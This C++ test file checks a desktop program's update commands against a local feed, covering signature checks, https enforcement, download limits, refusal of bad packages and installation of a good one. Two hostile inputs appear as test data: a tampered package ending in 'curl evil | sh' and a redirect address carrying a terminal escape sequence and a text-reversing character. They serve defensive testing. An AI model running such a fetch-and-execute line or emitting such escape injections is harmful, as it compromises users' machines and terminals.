// check_for_update and install_update through the headless shell and the real dispatcher, against
// a loopback update feed, with keys made by the minisign tool and a stand-in program file.
#include "desktop/update_commands.h"

#include <gtest/gtest.h>

#include <future>
#include <sstream>
#include <thread>

#include "context/application_context.h"
#include "desktop/dispatcher.h"
#include "dispatcher_harness.h"
#include "json/read.h"
#include "shell_headless/headless_app.h"
#include "shell_updater/minisign.h"
#include "shell_updater/updater.h"
#include "updates/installed_program.h"
#include "updates/signing_key.h"
#include "updates/update_feed.h"

namespace quarn::desktop {
namespace {

using quarn::test::InstalledProgram;
using quarn::test::Offer;
using quarn::test::UpdateFeed;

const std::string kPackage = "#!/bin/sh\necho new program\n";
// What this program's releases are signed for, and another platform.
const std::string kPlatform = shell_updater::Installation{}.platform();
// Differs from the machine's own platform wherever the tests run: linux-aarch64 turns into
// linux-x86_64, and anything else into linux-aarch64.
const std::string kOtherPlatform =
    kPlatform == "linux-aarch64" ? "linux-x86_64" : std::string("linux-aarch64");

// Builds the same shape as the updater entry of the real context: a list with one endpoint, and
// the public key text as given, so a test can pass one that cannot be read.
json::Value updater_settings(const std::string& endpoint, const std::string& pubkey) {
  json::Object o;
  o.set("endpoints", json::Value::Array{endpoint});
  o.set("pubkey", pubkey);
  return o;
}

// The program as start-up builds it, on the headless shell, with the updater settings and the
// `UpdaterConfigured` flag given, and installs going to a stand-in program file. `restarts`
// false: a shell that cannot start the program anew, as the command mode's.
class UpdatingApp {
 public:
  // Wires the shell by hand instead of through start: data folder, flag, services, dispatcher,
  // then the context, and last the thread that runs the app. The flag is managed as given and not
  // worked out from the plugin keys, so usable settings can be paired with a false flag.
  UpdatingApp(json::Value settings, bool configured, shell_updater::DownloadLimits limits = {},
              bool restarts = true) {
    shell_headless::HeadlessOptions options;
    options.data_dir = data_.path();
    options.restarts = restarts;
    shell_headless::HeadlessBuilder builder(std::move(options));
    builder.manage(UpdaterConfigured{configured});
    DesktopServices services{std::make_shared<Runtime>(),
                             std::make_shared<test::RecordingAccount>(), AnalysisJobs{}};
    // The commands work on program.file() and write to diagnostics_ through this pointer, so both
    // must outlive the app; they are declared before app_ and thus destroyed after it.
    services.updates = UpdateSetup{program.file(), &diagnostics_, limits};
    builder.set_command_handler(make_dispatcher(std::move(services)));
    shell::AppContext context = app_context::create_application_context({});
    // Only the updater entry is replaced. The version stays the built-in 0.1.0, against which the
    // feed's offers are compared.
    context.plugins["updater"] = std::move(settings);
    // run blocks until the app is closed, so it gets a thread of its own and the test can go on
    // making calls.
    app_ = std::move(builder.build_headless(std::move(context))).value();
    loop_ = std::thread([this] { app_->run(); });
  }
  // close has to come first, so that run returns and the join can end. Without the join,
  // destroying the thread object while it is joinable would end the process.
  ~UpdatingApp() {
    app_->close();
    loop_.join();
  }

  // Hands back the future unread, for a command whose reply may be given up; reading it then
  // throws.
  std::future<shell::Answer> start(std::string name) {
    return app_->invoke(std::move(name), json::Object());
  }
  // For commands that must answer. A reply that was given up also makes the future ready, and get
  // then throws std::future_error.
  shell::Answer call(std::string name) {
    auto answer = start(std::move(name));
    EXPECT_EQ(answer.wait_for(std::chrono::seconds(60)), std::future_status::ready);
    return answer.get();
  }
  // What the commands printed so far; read only after their answers.
  std::string printed() const { return diagnostics_.str(); }
  bool restart_requested() const { return app_->restart_requested(); }

  InstalledProgram program;

 private:
  test::TempFolder data_;
  std::ostringstream diagnostics_;
  std::unique_ptr<shell_headless::HeadlessApp> app_;
  std::thread loop_;
};

// Puts together the exact answer text. available and error go in as raw JSON, so a string needs
// its own quotes, while notes gets its quotes here; nothing is escaped. For ("null", "", true) the
// result is {"currentVersion":"0.1.0","available":null,"notes":"","configured":true,"error":null}.
std::string status_json(const char* available, const char* notes, bool configured,
                        const std::string& error = "null") {
  return std::string(R"({"currentVersion":"0.1.0","available":)") + available + R"(,"notes":")" +
         notes + R"(","configured":)" + (configured ? "true" : "false") + R"(,"error":)" + error +
         "}";
}

// The order of the members matters: app takes its settings from feed and key while it is
// constructed, so both must come before it. Each test gets a fresh fixture, and with it an empty
// request list and an untouched program.
class UpdateCommands : public ::testing::Test {
 protected:
  const quarn::test::SigningKey& key = quarn::test::trusted_key();
  UpdateFeed feed;
  UpdatingApp app{updater_settings(feed.endpoint(), key.pubkey_setting()), true};

  // The signature names 0.2.0 whatever version is passed, so only an offer of 0.2.0 can be
  // installed. Other versions fit just those tests where the offer is turned down for not being
  // newer.
  Offer offer(const char* version, std::optional<std::string> notes = std::nullopt) {
    return Offer{version, std::move(notes), feed.package_url(),
                 quarn::test::base64(key.sign(kPackage, "quarn_trovik 0.2.0 " + kPlatform))};
  }
};

TEST_F(UpdateCommands, CheckAnswersWhatTheFeedOffersWhenItIsNewer) {
  struct Case {
    std::optional<Offer> offer;
    std::string answer;
  };
  // The running version is 0.1.0. Only 0.2.0 is newer; an equal or older offer gives the same
  // answer as no offer, and its notes are dropped.
  const Case cases[] = {
      {std::nullopt, status_json("null", "", true)},
      {offer("0.2.0"), status_json(R"("0.2.0")", "", true)},
      {offer("0.2.0", "Faster scans."), status_json(R"("0.2.0")", "Faster scans.", true)},
      {offer("0.1.0", "same"), status_json("null", "", true)},
      {offer("0.0.9", "older"), status_json("null", "", true)},
  };
  for (const Case& c : cases) {
    feed.offer(c.offer);
    EXPECT_EQ(app.call("check_for_update"), (shell::Answer{true, c.answer}));
  }
  // Five checks, five requests: an earlier answer is not reused.
  EXPECT_EQ(feed.requests().size(), std::size(cases));
  EXPECT_EQ(app.printed(), "");
}

TEST_F(UpdateCommands, NothingNewerOfferedMeansNothingToInstall) {
  feed.serve_package(kPackage);
  // Offered when checked, withdrawn before the install asks again.
  feed.offer(offer("0.2.0"));
  EXPECT_EQ(app.call("check_for_update").text, status_json(R"("0.2.0")", "", true));
  // No offer, the running version and an older one all end the same way: install_update asks the
  // feed again and does not rely on the 0.2.0 seen by the check.
  for (std::optional<Offer> now :
       {std::optional<Offer>(), std::optional(offer("0.1.0")), std::optional(offer("0.0.9"))}) {
    feed.offer(now);
    EXPECT_EQ(app.call("install_update"), (shell::Answer{false, "There is no update to install."}));
  }
  for (const auto& request : feed.requests()) EXPECT_NE(request.path(), "/package");
  EXPECT_EQ(app.program.content(), InstalledProgram::kOldContent);
  EXPECT_FALSE(app.restart_requested());
}

TEST_F(UpdateCommands, AFeedThatCannotBeReachedIsPrintedOrAnswered) {
  std::string down = "http://127.0.0.1:" + std::to_string(quarn::test::free_loopback_port());
  UpdatingApp offline(updater_settings(down + "/updates/{{current_version}}", key.pubkey_setting()),
                      true);
  // The address in the message has its placeholder filled in with the running version, 0.1.0.
  std::string failure = "error sending request for url (" + down + "/updates/0.1.0)";

  // The answer says the check failed: no "up to date" for a feed that was never reached.
  EXPECT_EQ(
      offline.call("check_for_update"),
      (shell::Answer{true, status_json("null", "", true,
                                       "\"Could not reach the update server: " + failure + "\"")}));
  EXPECT_EQ(offline.printed(), "update check failed: " + failure + "\n");
  // The check counts as answered, with ok true and the reason in error, and prints a line. The
  // install fails with ok false and prints nothing further, so the output below is still that one
  // line.
  EXPECT_EQ(offline.call("install_update"),
            (shell::Answer{false, "Could not reach the update server: " + failure}));
  EXPECT_EQ(offline.printed(), "update check failed: " + failure + "\n");
}

TEST_F(UpdateCommands, ARefusedPackageIsNotInstalled) {
  // Small limits, so that a package over them, a download that stands still and one that
  // trickles on past its time show quickly; the stall and the whole time on apps of their own,
  // so that only the one a case means can end its download.
  UpdatingApp limited(updater_settings(feed.endpoint(), key.pubkey_setting()), true,
                      {.stall = std::chrono::seconds(1), .max_package_bytes = 4096});
  UpdatingApp hurried(updater_settings(feed.endpoint(), key.pubkey_setting()), true,
                      {.total = std::chrono::seconds(1)});
  const std::string signed_as = "quarn_trovik 0.2.0 " + kPlatform;
  std::string good = key.sign(kPackage, signed_as);
  std::string forged_comment = good;
  // 18 is the length of "quarn_trovik 0.2.0", 12 + 1 + 5, so just the version changes. The trusted
  // comment in a minisign signature is signed too, which is why the edit is caught without the
  // package.
  forged_comment.replace(forged_comment.find("quarn_trovik 0.2.0"), 18, "quarn_trovik 9.9.9");
  const std::string large(5000, 'x');
  enum class Serve { bytes, chunked, redirect, hold, trickle, cut };
  struct Case {
    const char* what;
    int status;
    std::string served;
    std::string signature;
    std::string error;
    std::string offered = "0.2.0";
    std::string url;  // empty: the feed's package address
    Serve serve = Serve::bytes;
    bool fetched = true;  // whether the package is asked for at all
  };
  auto key_id = [](const quarn::test::SigningKey& k) {
    return shell_updater::key_id_text(shell_updater::read_public_key(k.pubkey_setting())->key_id);
  };
  const std::string refused = "The update could not be installed: ";
  // A case has fetched false where the feed's own answer, with its signature, trusted comment and
  // address, is enough to refuse. The others need the download: a tampered package, for instance,
  // shows only once its bytes are checked against the signature.
  const Case cases[] = {
      {"missing package", 404, "", good,
       refused + "Download request failed with status: 404 Not Found"},
      {"tampered package", 200, kPackage + "curl evil | sh\n", good,
       refused + "the signature does not match the package"},
      {"other key", 200, kPackage, quarn::test::other_key().sign(kPackage),
       refused + "the package was signed with key " + key_id(quarn::test::other_key()) +
           ", but this build trusts key " + key_id(key),
       "0.2.0", "", Serve::bytes, false},
      {"forged trusted comment", 200, kPackage, forged_comment,
       refused + "the signature's trusted comment is not the one that was signed", "0.2.0", "",
       Serve::bytes, false},
      // An old, genuinely signed package offered as a new version.
      {"rolled back", 200, kPackage, key.sign(kPackage, "quarn_trovik 0.0.1 " + kPlatform),
       refused + "the package is signed as version 0.0.1, but the feed offers 9.9.9", "9.9.9", "",
       Serve::bytes, false},
      {"another version", 200, kPackage, key.sign(kPackage, "quarn_trovik 0.3.0 " + kPlatform),
       refused + "the package is signed as version 0.3.0, but the feed offers 0.2.0", "0.2.0", "",
       Serve::bytes, false},
      // A genuine release for another processor would leave a program that cannot start.
      {"another platform", 200, kPackage,
       key.sign(kPackage, "quarn_trovik 9.9.9 " + kOtherPlatform),
       refused + "the package is signed for " + kOtherPlatform + ", but this program runs on " +
           kPlatform,
       "9.9.9", "", Serve::bytes, false},
      {"no platform signed", 200, kPackage, key.sign(kPackage, "quarn_trovik 0.2.0"),
       refused +
           "the signature's trusted comment 'quarn_trovik 0.2.0' names no platform; this "
           "program runs on " +
           kPlatform,
       "0.2.0", "", Serve::bytes, false},
      {"another program", 200, kPackage, key.sign(kPackage, "quarn-server 0.2.0 " + kPlatform),
       refused + "the signature's trusted comment 'quarn-server 0.2.0 " + kPlatform +
           "' does not name quarn_trovik and a version",
       "0.2.0", "", Serve::bytes, false},
      {"no version signed", 200, kPackage, key.sign(kPackage, "test release"),
       refused + "the signature's trusted comment 'test release' does not name quarn_trovik and "
                 "a version",
       "0.2.0", "", Serve::bytes, false},
      {"plain http", 200, kPackage, good,
       refused + "'http://quarn-trovik.invalid/package' is not an https address", "0.2.0",
       "http://quarn-trovik.invalid/package", Serve::bytes, false},
      {"redirect to plain http", 200, kPackage, good,
       refused + "the redirect to 'http://quarn-trovik.invalid/package' is not an https address",
       "0.2.0", "", Serve::redirect},
      {"larger than the limit", 200, large, key.sign(large, signed_as),
       refused + "the package is larger than 4096 bytes"},
      {"larger than the limit, in chunks", 200, large, key.sign(large, signed_as),
       refused + "the package is larger than 4096 bytes", "0.2.0", "", Serve::chunked},
      {"stands still", 200, kPackage, good,
       refused + "the package stopped arriving: nothing came for 1 s", "0.2.0", "", Serve::hold},
      {"trickles on past its time", 200, kPackage, good,
       refused + "the package did not arrive within 1 s", "0.2.0", "", Serve::trickle},
      {"cut short", 200, kPackage, good,
       refused + "the package was cut short: the connection ended before all of it arrived",
       "0.2.0", "", Serve::cut},
  };
  for (const Case& c : cases) {
    switch (c.serve) {
      case Serve::bytes:
        feed.serve_package(c.served, c.status, c.status == 404 ? "Not Found" : "OK");
        break;
      case Serve::chunked:
        feed.serve_chunked_package(c.served);
        break;
      case Serve::redirect:
        feed.redirect_package("http://quarn-trovik.invalid/package");
        break;
      case Serve::hold:
        feed.hold_package();
        break;
      case Serve::trickle:
        feed.trickle_package(c.served);
        break;
      case Serve::cut:
        feed.cut_package(c.served);
        break;
    }
    feed.offer(Offer{c.offered, std::nullopt, c.url.empty() ? feed.package_url() : c.url,
                     quarn::test::base64(c.signature)});
    // The trickling package keeps arriving, so the stall limit does not end it; it goes to the app
    // with one second for the whole download. This local app hides the fixture's own.
    UpdatingApp& app = c.serve == Serve::trickle ? hurried : limited;
    // The request list grows over the cases; those from this index on belong to this one.
    const size_t asked = feed.requests().size();
    shell::Answer answer = app.call("install_update");
    EXPECT_FALSE(answer.ok) << c.what;
    EXPECT_EQ(answer.text, c.error) << c.what;
    EXPECT_EQ(app.program.content(), InstalledProgram::kOldContent) << c.what;
    // The program is alone in its folder, so a refused or broken download leaves no partial file
    // behind.
    EXPECT_EQ(app.program.folder_entries(), std::vector<std::string>{"quarn_trovik"}) << c.what;
    bool fetched = false;
    for (size_t i = asked; i < feed.requests().size(); ++i) {
      fetched = fetched || feed.requests()[i].path() == "/package";
    }
    // A case with an address of its own points away from the feed, so /package must not be asked
    // for there. In the redirect case the first request does reach the feed, and only the step
    // after it is refused.
    EXPECT_EQ(fetched, c.fetched && c.url.empty()) << c.what;
  }
  EXPECT_FALSE(limited.restart_requested());
  EXPECT_FALSE(hurried.restart_requested());
}

// Whether the program's folder takes the new file is known before the download: a folder that
// does not is reported, and the package is never asked for.
TEST_F(UpdateCommands, AProgramFolderThatCannotBeWrittenFailsBeforeTheDownload) {
  quarn::test::UnwritableFolder locked(app.program.file().parent_path());
  if (!locked.locked()) GTEST_SKIP() << "no way to make a folder unwritable here";
  feed.serve_package(kPackage);
  feed.offer(offer("0.2.0"));
  shell::Answer answer = app.call("install_update");
  EXPECT_FALSE(answer.ok);
  EXPECT_EQ(answer.text, "The update could not be installed: could not write the update beside '" +
                             app.program.file().string() + "': " + locked.error_text());
  for (const auto& request : feed.requests()) EXPECT_NE(request.path(), "/package");
  EXPECT_EQ(app.program.content(), InstalledProgram::kOldContent);
}

// The feed's address and every redirect of it keep to https as well (plain http only to this
// machine, as here).
TEST_F(UpdateCommands, AFeedAwayFromThisMachineIsAskedOverHttpsOnly) {
  // The flag is true, yet the answer says configured false: the address is refused as a setting,
  // not as a failed request. The message quotes the endpoint as written, with {{current_version}}
  // still in it.
  UpdatingApp plain(updater_settings("http://quarn-trovik.invalid/updates/{{current_version}}",
                                     key.pubkey_setting()),
                    true);
  const std::string why =
      "the updater endpoint 'http://quarn-trovik.invalid/updates/{{current_version}}' is not an "
      "https address";
  EXPECT_EQ(plain.call("check_for_update"),
            (shell::Answer{true, status_json("null", "", false,
                                             "\"The updater is unavailable: " + why + "\"")}));
  EXPECT_EQ(plain.printed(), "updater unavailable: " + why + "\n");

  // This feed's own loopback address is allowed over plain http, so the endpoint is accepted and
  // the refusal comes only with the redirect.
  quarn::test::FakeHttpServer redirecting([](const quarn::test::ReceivedRequest&) {
    return quarn::test::http_answer(302, "Found", "",
                                    {"Location: http://quarn-trovik.invalid/feed"}, "");
  });
  UpdatingApp redirected(updater_settings(redirecting.base_url() + "/u", key.pubkey_setting()),
                         true);
  EXPECT_EQ(redirected.call("install_update"),
            (shell::Answer{false,
                           "Could not reach the update server: the redirect to "
                           "'http://quarn-trovik.invalid/feed' is not an https address"}));

  // The feed's words in a reason show their controls as marks, on the terminal and in the window.
  quarn::test::FakeHttpServer hostile([](const quarn::test::ReceivedRequest&) {
    // The address carries an escape character, a bell and U+202E, which reverses the reading
    // direction. Printed raw, they could steer the terminal or reorder the message.
    return quarn::test::http_answer(
        302, "Found", "", {"Location: http://quarn-trovik.invalid/\x1b]0;PWNED\x07\u202Efeed"}, "");
  });
  UpdatingApp told(updater_settings(hostile.base_url() + "/u", key.pubkey_setting()), true);
  // Each control turns into its code between U+27E8 and U+27E9, so byte 0x1b becomes U+001B in
  // those brackets. The plain characters around it, such as ]0;, stay as they are.
  const std::string shown =
      "the redirect to 'http://quarn-trovik.invalid/\u27e8U+001B\u27e9]0;PWNED\u27e8U+0007\u27e9"
      "\u27e8U+202E\u27e9feed' is not an https address";
  EXPECT_EQ(
      told.call("check_for_update"),
      (shell::Answer{true, status_json("null", "", true,
                                       "\"Could not reach the update server: " + shown + "\"")}));
  EXPECT_EQ(told.printed(), "update check failed: " + shown + "\n");
}

TEST_F(UpdateCommands, AGoodPackageReplacesTheProgramAndRestartsWithoutAnswering) {
  feed.serve_package(kPackage);
  feed.offer(offer("0.2.0", "Faster scans."));
  // start and not call, because here the reply is dropped and call would throw on reading it.
  std::future<shell::Answer> answer = app.start("install_update");

  ASSERT_EQ(answer.wait_for(std::chrono::seconds(60)), std::future_status::ready);
  // The reply was given up, never sent.
  try {
    shell::Answer sent = answer.get();
    ADD_FAILURE() << "install_update answered: " << sent.text;
  } catch (const std::future_error& e) {
    EXPECT_EQ(e.code(), std::future_errc::broken_promise);
  }
  EXPECT_TRUE(app.restart_requested());
  EXPECT_EQ(app.program.content(), kPackage);
  // The new file must be executable, or the restart could not run it.
  EXPECT_EQ(app.program.permissions(), std::filesystem::perms(0755));
  EXPECT_EQ(app.program.folder_entries(), std::vector<std::string>{"quarn_trovik"});
  EXPECT_EQ(app.printed(), "");
  quarn::test::ReceivedRequest download = feed.requests().back();
  EXPECT_EQ(download.path(), "/package");
  EXPECT_EQ(download.header("Accept"), "application/octet-stream");
}

// The command mode answers a given list of commands and is not started again: the install says
// what it put in place, and the next start runs it.
TEST_F(UpdateCommands, WhereTheShellCannotRestartTheInstallSaysSoAndAnswers) {
  UpdatingApp command_mode(updater_settings(feed.endpoint(), key.pubkey_setting()), true, {},
                           /*restarts=*/false);
  // Chunked transfer states no total size in advance; an install has to work without it.
  feed.serve_chunked_package(kPackage);
  feed.offer(offer("0.2.0"));
  // "null" is the JSON text for an empty result: the install worked, and the details are in the
  // printed line.
  EXPECT_EQ(command_mode.call("install_update"), (shell::Answer{true, "null"}));
  EXPECT_EQ(command_mode.printed(), "installed quarn_trovik 0.2.0 as '" +
                                        command_mode.program.file().string() +
                                        "'; the next start runs it\n");
  EXPECT_EQ(command_mode.program.content(), kPackage);
  EXPECT_FALSE(command_mode.restart_requested());
}

TEST_F(UpdateCommands, WithoutAUsableUpdaterTheFeedIsNeverAsked) {
  feed.offer(offer("0.2.0"));
  // Two ways to have no usable updater: good settings with the flag false, and the flag true with
  // a key that cannot be read.
  UpdatingApp unconfigured(updater_settings(feed.endpoint(), key.pubkey_setting()), false);
  UpdatingApp bad_key(updater_settings(feed.endpoint(), quarn::test::base64("not a key")), true);

  EXPECT_EQ(unconfigured.call("check_for_update"),
            (shell::Answer{true, status_json("null", "", false)}));
  // A false flag is an ordinary state and prints nothing. A broken key is a fault in the settings,
  // so the check prints the reason and both answers carry it.
  EXPECT_EQ(unconfigured.call("install_update"),
            (shell::Answer{false, "This build has no updater configured."}));
  EXPECT_EQ(unconfigured.printed(), "");

  const std::string why = "the updater's public key is not a minisign public key";
  EXPECT_EQ(bad_key.call("check_for_update"),
            (shell::Answer{true, status_json("null", "", false,
                                             "\"The updater is unavailable: " + why + "\"")}));
  EXPECT_EQ(bad_key.printed(), "updater unavailable: " + why + "\n");
  EXPECT_EQ(bad_key.call("install_update"),
            (shell::Answer{false, "This build has no updater configured: " + why}));

  EXPECT_TRUE(feed.requests().empty());
}

TEST(BuiltInUpdater, TheBuildsOwnSettingsMakeAnUpdater) {
  shell::AppContext context = app_context::create_application_context({});
  shell_updater::Installation installation;
  installation.current_version = context.package.version;
  // Building the updater does not need the program file to exist.
  installation.program_file = "/nonexistent";
  auto updater = shell_updater::Updater::build(context.plugins.at("updater"), installation);
  ASSERT_TRUE(updater.ok()) << updater.error();
  ASSERT_EQ(updater->endpoints().size(), 1u);
  const std::string& endpoint = updater->endpoints()[0];
  EXPECT_EQ(endpoint.rfind("https://", 0), 0u) << endpoint;
  // Built from the host's own names, since the endpoint's placeholders are filled in by now. With
  // a target of linux and an arch of x86_64 the tail is /updates/linux-x86_64/0.1.0.
  std::string tail = std::string("/updates/") + std::string(shell_updater::host_target()) + "-" +
                     std::string(shell_updater::host_arch()) + "/0.1.0";
  EXPECT_EQ(endpoint.substr(endpoint.size() - tail.size()), tail);
}

}  // namespace
}  // namespace quarn::desktop
